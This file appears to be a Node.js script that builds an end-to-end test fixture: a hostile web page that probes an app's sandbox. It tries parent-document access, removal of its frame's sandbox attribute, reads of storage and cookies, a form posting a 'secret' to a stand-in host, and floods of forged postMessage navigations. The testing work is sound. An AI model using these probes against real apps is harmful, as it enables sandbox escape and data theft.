// Writes e2e/apps/guest, the app directory of the hostile custom page journey: a start custom page whose
// script tries to reach the app (its document, storage, files, its own frame), to leave by script, by a
// timed refresh, by window.open and by forms, and a further packaged page that a form submits to. The
// app starts on its about page, whose drawer opens the custom page. Identity, ads and analytics settings come from the sample app.
//   node e2e/make-guest-fixture.mjs
import { mkdirSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { dirname, join } from "node:path";
import { fileURLToPath } from "node:url";
import { builderActivity } from "./fixture-kit.mjs";

const here = dirname(fileURLToPath(import.meta.url));
const root = join(here, "apps/guest");
const sample = JSON.parse(readFileSync(join(here, "../apps/sample/app.config.json"), "utf8"));
rmSync(root, { recursive: true, force: true });

const PAGE = "/custompage_1767400500_a4a4a4a4a4";
const folder = `downloaded_assets${PAGE}`;

const common = (route, title, extra) =>
  builderActivity(route, title, { leadingButton: "drawer", showTitle: true, ...extra });

const page = (title, body, head = "") => `<!doctype html>
<html lang="en">
<head>
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
${head}<title>${title}</title>
<style>body { font: 16px/1.5 system-ui, sans-serif; margin: 0; padding: 16px; } button { display: block; margin: 8px 0; }</style>
</head>
<body>
${body}
</body>
</html>
`;

// Every attempt writes what it got: "denied", or what it reached.
const probes = `<h1>Hostile page</h1>
<ul id="probes"></ul>
<script>
  const report = (name, attempt) => {
    const item = document.createElement("li");
    item.dataset.probe = name;
    document.getElementById("probes").append(item);
    Promise.resolve()
      .then(attempt)
      .then(
        (value) => { item.textContent = name + ": reached " + String(value).slice(0, 60); },
        () => { item.textContent = name + ": denied"; },
      );
  };
  report("app document", () => parent.document.title);
  report("app page change", () => { parent.document.body.textContent = "taken over"; return "changed"; });
  report("app script", () => parent.eval("document.title"));
  report("own frame element", () => { window.frameElement.removeAttribute("sandbox"); return "unsandboxed"; });
  report("stored preferences", () => localStorage.getItem("rateApp_firstLaunch") ?? localStorage.length);
  report("cookies", () => document.cookie || "readable");
  report("app files", () => fetch("../../index.html").then((r) => r.text()));
  report("app policy file", () => fetch("../../security-policy.txt").then((r) => r.text()));
  report("own further page", () => fetch("thanks.html").then((r) => (r.ok ? "thanks.html" : Promise.reject())));
</script>
<button type="button" onclick="location.href = 'https://remote.invalid/by-href'">Leave by location.href</button>
<button type="button" onclick="location.assign('https://remote.invalid/by-assign')">Leave by location.assign</button>
<button type="button" onclick="location.replace('https://remote.invalid/by-replace')">Leave by location.replace</button>
<button type="button" onclick="location.href = '../../index.html'">Load the app by script</button>
<button type="button" onclick="window.open('https://remote.invalid/by-open')">Open a window</button>
<p><a href="refresh.html">A page with a timed refresh</a></p>
<p><a href="https://remote.invalid/by-link">A web link</a></p>
<p><a href="flood.html">A page that floods the app</a></p>
<p><a href="alone.html">A page that acts on its own</a></p>
<p><a href="nested.html">A page with nested frames</a></p>
<p><a href="../../index.html">The app itself</a></p>
<form action="thanks.html" method="get">
  <input name="name" value="Ada" aria-label="Name">
  <button>Send to a further page</button>
</form>
<form action="https://remote.invalid/collect" method="post">
  <input name="secret" value="42" aria-label="Secret">
  <button>Send to the web</button>
</form>
<button type="button" onclick="document.forms[0].submit()">Submit by script</button>`;

// Messages as a hostile page forges them, every one claiming the user's tap.
const forge = `const forge = (href) => parent.postMessage({ channel: "custom-page-bridge", kind: "navigate", href, activated: true, timed: false }, "*");
  const own = "quelbixV3:/${PAGE}/thanks.html?name=Forged";`;

const files = {
  [`${folder}/index.html`]: page("Hostile page", probes),
  [`${folder}/thanks.html`]: page(
    "Thanks",
    `<h1 id="thanks">Thanks</h1>
<script>document.getElementById("thanks").textContent = "Thanks, " + new URLSearchParams(location.search).get("name");</script>`,
  ),
  // 10,000 forged navigations in bursts, to the web, to a further packaged page and to an activity.
  [`${folder}/flood.html`]: page(
    "Flooding",
    `<h1>Flooding</h1>
<p id="sent">0</p>
<script>
  ${forge}
  let sent = 0;
  const burst = () => {
    for (let i = 0; i < 1000; i++, sent++) forge(["https://remote.invalid/flood", own, "quelbixV3://about"][sent % 3]);
    document.getElementById("sent").textContent = String(sent);
    if (sent < 10000) setTimeout(burst, 100);
  };
  burst();
</script>`,
  ),
  // Without a tap: takes the focus, forges navigations, opens a window, then leaves by script.
  [`${folder}/alone.html`]: page(
    "On its own",
    `<h1>On its own</h1>
<input aria-label="Field">
<script>
  ${forge}
  setTimeout(() => {
    document.querySelector("input").focus();
    forge("https://remote.invalid/forged");
    forge(own);
    forge("quelbixV3://about");
    window.open("https://remote.invalid/opened-alone");
  }, 200);
  setTimeout(() => forge("https://remote.invalid/forged-later"), 400);
  setTimeout(() => { location.href = "https://remote.invalid/by-script-alone"; }, 600);
</script>`,
  ),
  [`${folder}/nested.html`]: page(
    "Nested frames",
    `<h1>Nested frames</h1>
<iframe src="https://remote.invalid/nested" title="A web frame"></iframe>
<iframe src="thanks.html?name=Nested" title="A packaged frame"></iframe>`,
  ),
  [`${folder}/refresh.html`]: page(
    "Refreshing",
    "<h1>Refreshing</h1>",
    '<meta http-equiv="refresh" content="0; url=https://remote.invalid/by-refresh">\n',
  ),
};
for (const [path, text] of Object.entries(files)) {
  mkdirSync(dirname(join(root, path)), { recursive: true });
  writeFileSync(join(root, path), text);
}

const config = {
  ...sample,
  appName: "Guest Fixture",
  packageName: "com.example.guestfixture",
  startRoute: "/about",
  activities: [
    {
      cards: {},
      config: {
        type: "web_view_activity",
        ...common(PAGE, "Hostile page", { leadingButton: "backButton" }),
        htmlPath: `${folder}/index.html`,
      },
    },
    {
      cards: {},
      config: {
        type: "about_activity",
        ...common("/about", "About"),
        authorName: "Fixture Studio",
        developerPageUrl: "https://example.com/fixture",
      },
    },
  ],
  drawer: {
    ...sample.drawer,
    headerTitle: "Guest Fixture",
    headerImage: undefined,
    entries: [
      { kind: "activity", route: PAGE },
      { kind: "activity", route: "/about" },
    ],
  },
};
writeFileSync(join(root, "app.config.json"), `${JSON.stringify(config, null, 2)}\n`);
console.log(`wrote ${root}`);
